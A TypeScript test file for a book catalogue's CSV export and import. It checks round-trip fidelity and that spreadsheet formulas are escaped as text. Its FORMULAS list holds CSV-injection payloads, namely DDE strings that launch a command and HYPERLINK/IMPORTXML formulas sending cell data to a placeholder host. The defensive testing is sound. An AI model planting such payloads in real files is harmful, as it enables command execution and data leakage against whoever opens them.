import Papa from 'papaparse'
import { beforeEach, describe, expect, it } from 'vitest'
import { Authors } from '../../dao/Authors'
import { Books } from '../../dao/Books'
import { Notes } from '../../dao/Notes'
import { Pictures } from '../../dao/Pictures'
import { freshCatalogue } from '../../test/catalogue'
import { BookHelper } from '../BookHelper'
import { exportCatalogue, previewImport, readImport, storeImport } from './csvCatalogue'

const repo = BookHelper.instance

interface Seed {
  fields: Partial<Books>
  authors: string[]
  notes: string[]
}

async function seed({ fields, authors, notes }: Seed): Promise<void> {
  const book = Object.assign(Books.emptyBook(fields.inWhishList ?? 0), fields)
  // The creation date is a fixed filler: the comparison looks only at a note's content.
  const records = notes.map((content) => Object.assign(new Notes(), { content, creationDate: 1 }))
  await repo.insertBook(book, authors.map((name) => new Authors(undefined, name)), new Pictures(), records)
}

/** Everything a CSV carries of the catalogue, newest first, ids and note dates left out. */
async function catalogueContent() {
  return (await repo.selectCatalogue()).map(({ book, authors, notes }) => {
    // The id is dropped because an import stores new records. The note records go under
    // `datedNotes`, since `notes` is already a text field of the book and would be overwritten.
    const { id: _id, ...fields } = book
    return { ...fields, authors: authors.map((author) => author.description), datedNotes: notes.map((note) => note.content) }
  })
}

/** Exports the catalogue, empties it and imports the file back; gives the file's text. */
async function exportAndImportBack(): Promise<string> {
  const { csv } = await exportCatalogue()
  await freshCatalogue()
  const read = await readImport(new TextEncoder().encode(csv))
  if (read.kind !== 'ready') throw new Error(`refused: ${read.kind === 'refused' ? read.reason : read.kind}`)
  const plan = previewImport(read, 'byOwnership')
  expect(plan).toMatchObject({ unreadable: [], known: 0, repeats: 0 })
  await storeImport(plan)
  return csv
}

/**
 * Takes months from 1 and gives local time, because the export writes local days and hours.
 */
const local = (y: number, m: number, d: number, h = 0, min = 0) => new Date(y, m - 1, d, h, min).getTime()

beforeEach(async () => {
  await freshCatalogue()
})

describe('a CSV export imported back', () => {
  it('gives back every field of fully filled books with two authors and three notes', async () => {
    // The values are picked to strain the format: a start at 8:30 needs the column that carries a
    // time, 4.5 stars must keep the half, and "Le Guin, Ursula" holds the comma that separates
    // names in Additional Authors.
    await seed({
      fields: {
        title: 'The Left Hand of Darkness',
        pages: 304,
        startDate: local(2024, 3, 1, 8, 30),
        endDate: local(2024, 3, 19),
        rating: 4.5,
        trama: 'Genly Ai is sent to Gethen.',
        notes: 'Old notes,\n"quoted" and on two lines',
        isbn: '9780441478125',
        readStatus: 2,
        serie: 'Hainish Cycle',
        volume: '4',
        bookTypeLabel: 'Hardcover',
        synopsis: 'A synopsis; with a semicolon, a comma and “curly quotes”.',
        bookGenre: 'Science fiction',
        publishYear: '1969',
        bookTagName: 'classics, sf',
      },
      authors: ['Ursula K. Le Guin', 'Le Guin, Ursula'],
      notes: ['first', 'second\non two lines', 'third, "quoted"'],
    })
    // A wish-list book with an ISBN-10, which goes in the ISBN column as ="0441013597" and so
    // keeps its leading zero.
    await seed({
      fields: { title: 'Saga', inWhishList: 1, readStatus: 0, serie: 'Saga', volume: '2', bookGenre: 'Space opera', bookTypeLabel: 'book_type_electronicBook', isbn: '0441013597' },
      authors: ['Brian K. Vaughan', 'Fiona Staples'],
      notes: ['ask for it', 'or the box set', 'not the omnibus'],
    })
    await seed({ fields: { title: 'Audio', readStatus: 1, bookTypeLabel: 'book_type_audio', startDate: local(1999, 12, 31) }, authors: ['A', 'B'], notes: ['x', 'y', 'z'] })
    // Read before the round trip, which empties the catalogue.
    const before = await catalogueContent()
    await exportAndImportBack()
    expect(await catalogueContent()).toEqual(before)
  })

  it('keeps a binding an import brought in, and writes the types it knows by their names', async () => {
    const bindings = ['Hardcover', 'Mass Market Paperback', 'book_type_paper', 'book_type_electronicBook', 'book_type_audio', '']
    for (const [i, bookTypeLabel] of bindings.entries()) await seed({ fields: { title: `T${i}`, bookTypeLabel }, authors: ['A'], notes: [] })
    const csv = await exportAndImportBack()
    // `slice(1)` takes off the byte-order mark that the export puts first.
    const [header, ...rows] = Papa.parse<string[]>(csv.slice(1), { skipEmptyLines: true }).data
    // Rows come newest first, so they run against the seeding order: the empty binding of T5 leads
    // and the Hardcover of T0 ends.
    expect(rows.map((row) => row[header.indexOf('Binding')])).toEqual(['', 'Audiobook', 'ebook', 'Paperback', 'Mass Market Paperback', 'Hardcover'])
    expect((await catalogueContent()).map((book) => book.bookTypeLabel)).toEqual([...bindings].reverse())
  })
})

/**
 * The last entry already starts with a quote. It is written as ''=1+1 and loses one quote on
 * reading; without the second quote it would come back as =1+1.
 */
const FORMULAS = [
  '=HYPERLINK("http://example.invalid/?q="&B2,"Open")',
  '@SUM(1+1)',
  "+cmd|' /C calc'!A0",
  '-2+3+cmd|" /C calc"!A0',
  '=IMPORTXML(CONCAT("http://example.invalid/?v=",A2),"//a")',
  '\t=1+1',
  '\r=1+1',
  "'=1+1",
]

/** Where a text can go in a book, and how to read it back. */
const PLACES: { name: string; put: (value: string) => Seed; get: (entry: Awaited<ReturnType<typeof catalogueContent>>[number]) => unknown }[] = [
  { name: 'title', put: (value) => ({ fields: { title: value }, authors: ['A'], notes: [] }), get: (entry) => entry.title },
  { name: 'first author', put: (value) => ({ fields: { title: 'T' }, authors: [value, 'B'], notes: [] }), get: (entry) => entry.authors[0] },
  { name: 'second author', put: (value) => ({ fields: { title: 'T' }, authors: ['A', value], notes: [] }), get: (entry) => entry.authors[1] },
  { name: 'tag', put: (value) => ({ fields: { title: 'T', bookTagName: value }, authors: ['A'], notes: [] }), get: (entry) => entry.bookTagName },
  { name: 'first note', put: (value) => ({ fields: { title: 'T' }, authors: ['A'], notes: [value, 'second'] }), get: (entry) => entry.datedNotes[0] },
  { name: 'ISBN', put: (value) => ({ fields: { title: 'T', isbn: value }, authors: ['A'], notes: [] }), get: (entry) => entry.isbn },
  { name: 'binding', put: (value) => ({ fields: { title: 'T', bookTypeLabel: value }, authors: ['A'], notes: [] }), get: (entry) => entry.bookTypeLabel },
  ...(['serie', 'volume', 'bookGenre', 'trama', 'synopsis', 'notes', 'publishYear'] as const).map((field) => ({
    name: field,
    put: (value: string) => ({ fields: { title: 'T', [field]: value }, authors: ['A'], notes: [] }),
    get: (entry: Awaited<ReturnType<typeof catalogueContent>>[number]) => entry[field],
  })),
]

/** A cell a spreadsheet would run: a formula's first character; the ISBN wrapper of digits is the one allowed. */
const runs = (cell: string) => /^[=+\-@\t\r]/.test(cell) && !/^="[\dXx -]*"$/.test(cell)

describe('formulas in an export', () => {
  it.each(PLACES)('are written as text in the $name and read back exactly', async ({ put, get }) => {
    // Each book titled apart, so that none is taken for a repeat of another.
    for (const [i, value] of FORMULAS.entries()) {
      const book = put(value)
      // The title "T" marks a book whose tested value sits elsewhere, and it becomes T0 to T7.
      // When the title itself is under test, it stays as it is.
      await seed(book.fields.title === 'T' ? { ...book, fields: { ...book.fields, title: `T${i}` } } : book)
    }
    const csv = await exportAndImportBack()
    const cells = Papa.parse<string[]>(csv.slice(1), { skipEmptyLines: true }).data.flat()
    // Covers every cell, the header included. A book without an ISBN writes ="" in both ISBN
    // columns, which `runs` lets pass as a wrapper.
    expect(cells.filter(runs)).toEqual([])
    // Reversed because the catalogue lists the newest book first, while FORMULAS is in seeding
    // order.
    expect((await catalogueContent()).map(get).reverse()).toEqual(FORMULAS)
  })

  it('read from another app lose only the spaces around them, and export as text', async () => {
    // The first title has no leading quote, so it is trimmed and loses its tab. The second has a
    // quote before "@", which is taken for the export's own escape and removed.
    const file = ['Title,Author,Exclusive Shelf', '"\t=1+1",Someone,read', "'@SUM(1+1),Other,read"].join('\r\n')
    const read = await readImport(new TextEncoder().encode(file))
    if (read.kind !== 'ready') throw new Error('refused')
    expect(read.mapped.books.map((book) => book.title)).toEqual(['=1+1', '@SUM(1+1)'])
    await storeImport(previewImport(read, 'library'))
    const { csv } = await exportCatalogue()
    // Index 1 is the Title column, after Book Id. The titles now stored begin with "=" and "@", so
    // the export puts a quote before each, and they keep the order of the file they came from.
    expect(Papa.parse<string[]>(csv.slice(1), { skipEmptyLines: true }).data.map((row) => row[1])).toEqual(['Title', "'=1+1", "'@SUM(1+1)"])
  })
})
